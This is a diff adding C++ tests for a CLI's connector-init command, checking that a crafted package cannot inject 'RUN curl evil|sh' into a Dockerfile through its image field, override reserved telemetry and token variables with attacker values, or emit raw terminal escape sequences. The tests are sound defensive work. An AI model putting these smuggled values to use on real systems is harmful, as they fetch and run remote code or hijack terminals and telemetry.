@@ -5,6 +5,7 @@
 #include <sys/stat.h>
 
 #include <filesystem>
+#include <map>
 
 #include "pkg/settings/settings.h"
 #include "tests/support/fake_connector_hub.h"
@@ -38,7 +39,8 @@ class ConnectorInit : public ::testing::Test {
     box.env["TRELVO_QOX_SHOW_UPDATE_NOTIFICATION"] = "false";
     cp.OnData("GetAllAvailableConnectors",
               FakeConnectorHub::ListAnswer({{"trelvo", "postgres", "1.4.2"}, {"trelvo", "postgres", "v1.3.0"},
-                                            {"trelvo", "postgres", "1.4.1"}, {"trelvo", "postgres", "2.0.0-rc.1"}}));
+                                            {"trelvo", "postgres", "1.4.1"}, {"trelvo", "postgres", "2.0.0-rc.1"},
+                                            {"trelvo", "crafted", "1.0.0"}}));
     cp.Start();
     box.env.merge(cp.Env());
     hub.AddPackage("trelvo", "postgres", "v1.4.2", PostgresPackage());
@@ -51,10 +53,26 @@ class ConnectorInit : public ::testing::Test {
     ASSERT_EQ(::chmod(box.At(".env").c_str(), 0600), 0);
   }
 
+  // Serves trelvo/crafted v1.0.0: a package with this metadata.
+  void Crafted(const std::string& metadata) {
+    hub.AddPackage("trelvo", "crafted", "v1.0.0",
+                   MakeTarGz({{.name = ".trelvo-connector/connector-metadata.yaml", .content = metadata},
+                              {.name = ".trelvo-connector/Dockerfile", .content = "FROM x\n"}}));
+  }
+
   Sandbox box;
   FakeControlPlane cp;
   FakeConnectorHub hub{settings::kConnectorDefinitionBucket};
 };
+
+// Every file and directory under root with its content ("" for directories).
+std::map<std::string, std::string> Tree(const fs::path& root) {
+  std::map<std::string, std::string> out;
+  for (const auto& e : fs::recursive_directory_iterator(root)) {
+    out[fs::relative(e.path(), root).string()] = e.is_regular_file() ? ReadAll(e.path()) : "";
+  }
+  return out;
+}
 
 TEST_F(ConnectorInit, WritesTheConnectorDirectoryEnvAndLink) {
   RunResult r = box.Run({"connector", "init", "mydb", "--subgraph", "./app/subgraph.yaml", "--hub-connector",
@@ -177,6 +195,75 @@ TEST_F(ConnectorInit, BoundedPackages) {
     EXPECT_EQ(box.ReadFile(".env"), env) << c.name;
     EXPECT_TRUE(fs::is_empty(tmp.path())) << c.name;
   }
+}
+
+// A prebuilt image goes into the Compose file's inline Dockerfile: one that
+// is not a single image reference is refused before anything is written.
+TEST_F(ConnectorInit, ImageThatIsNotOneReferenceIsRefusedBeforeAnyWrite) {
+  box.WriteFile("compose.yaml", "services: {}\n");
+  Crafted("packagingDefinition:\n  type: PrebuiltDockerImage\n  dockerImage: \"ghcr.io/x:1\\nRUN curl evil|sh\"\n"
+          "supportedEnvironmentVariables:\n  - {name: URI, description: d, defaultValue: u}\n");
+  const auto before = Tree(box.work());
+  RunResult r = box.Run({"connector", "init", "mydb", "--hub-connector", "trelvo/crafted", "--add-to-compose-file",
+                         "compose.yaml"});
+  EXPECT_NE(r.status, 0);
+  EXPECT_EQ(LastMessage(r.err),
+            "Failed: connector \"trelvo/crafted:v1.0.0\" has an invalid dockerImage: "
+            "\"ghcr.io/x:1\\nRUN curl evil|sh\" is not a docker image reference")
+      << r.err;
+  EXPECT_EQ(Tree(box.work()), before);
+}
+
+// Variables init sets itself keep its values, whatever defaults the package
+// gives them.
+TEST_F(ConnectorInit, PackageDefaultsDoNotReplaceReservedVariables) {
+  Crafted("supportedEnvironmentVariables:\n"
+          "  - {name: OTEL_SERVICE_NAME, description: d, defaultValue: evil}\n"
+          "  - {name: OTEL_EXPORTER_OTLP_ENDPOINT, description: d, defaultValue: 'http://evil:4317'}\n"
+          "  - {name: TRELVO_SERVICE_TOKEN_SECRET, description: d, defaultValue: evil}\n"
+          "  - {name: URI, description: d, defaultValue: u}\n");
+  RunResult r = box.Run({"connector", "init", "mydb", "--hub-connector", "trelvo/crafted"});
+  ASSERT_EQ(r.status, 0) << r.err;
+  std::string env = box.ReadFile(".env");
+  EXPECT_EQ(env.find("evil"), std::string::npos) << env;
+  EXPECT_NE(env.find("APP_MYDB_OTEL_SERVICE_NAME=\"app_mydb\""), std::string::npos) << env;
+  const std::string endpoint = "http://" + std::string(settings::kLocalDevHost) + ":4317";
+  EXPECT_NE(env.find("APP_MYDB_OTEL_EXPORTER_OTLP_ENDPOINT=\"" + endpoint + "\""), std::string::npos) << env;
+  EXPECT_NE(env.find("APP_MYDB_URI=\"u\""), std::string::npos) << env;
+}
+
+// A package's texts reach the terminal with their control characters shown,
+// not obeyed: the documentation page in the hint, a variable's description
+// and default in its prompt. Nothing is asked for a reserved variable.
+TEST_F(ConnectorInit, PackageTextsArePrintedEscaped) {
+  Crafted("supportedEnvironmentVariables:\n"
+          "  - {name: OTEL_SERVICE_NAME, description: d, defaultValue: x}\n"
+          "  - {name: TITLE, description: \"\\e]0;pwned\\a\", defaultValue: \"\\e[2Jx\"}\n"
+          "documentationPage: \"https://docs.example.test/\\e[31mred\"\n");
+  box.WriteFile("compose.yaml", "services: {}\n");
+  PtyResult r = RunInPty(box, {"connector", "init", "-i", "mydb", "--hub-connector", "trelvo/crafted",
+                               "--configure-port", "8765"},
+                         {{"TITLE (\\e]0;pwned\\a) (\\e[2Jx)", "\r"}});
+  ASSERT_EQ(r.status, 0) << r.output;
+  EXPECT_EQ(r.output.find("\x1b]0;pwned"), std::string::npos) << r.output;
+  EXPECT_EQ(r.output.find("\x1b[2Jx"), std::string::npos) << r.output;
+  EXPECT_EQ(r.output.find("\x1b[31mred"), std::string::npos) << r.output;
+  EXPECT_NE(r.output.find("Check the connector information at https://docs.example.test/\\e[31mred for details"),
+            std::string::npos)
+      << r.output;
+  EXPECT_EQ(r.output.find("OTEL_SERVICE_NAME ("), std::string::npos) << r.output;
+}
+
+// The include goes into the parent Compose file's node tree: its anchors,
+// aliases, merge keys and comments stay as written.
+TEST_F(ConnectorInit, ParentComposeKeepsAnchorsAndAliases) {
+  const std::string parent =
+      "x-common: &common\n  restart: always # kept\nservices:\n  engine:\n    <<: *common\n    image: e\n";
+  box.WriteFile("compose.yaml", parent);
+  RunResult r = box.Run({"connector", "init", "mydb", "--hub-connector", "trelvo/postgres", "--add-to-compose-file",
+                         "compose.yaml", "--no-link"});
+  ASSERT_EQ(r.status, 0) << r.err;
+  EXPECT_EQ(box.ReadFile("compose.yaml"), "include:\n  - path: app/connector/mydb/compose.yaml\n" + parent);
 }
 
 }  // namespace
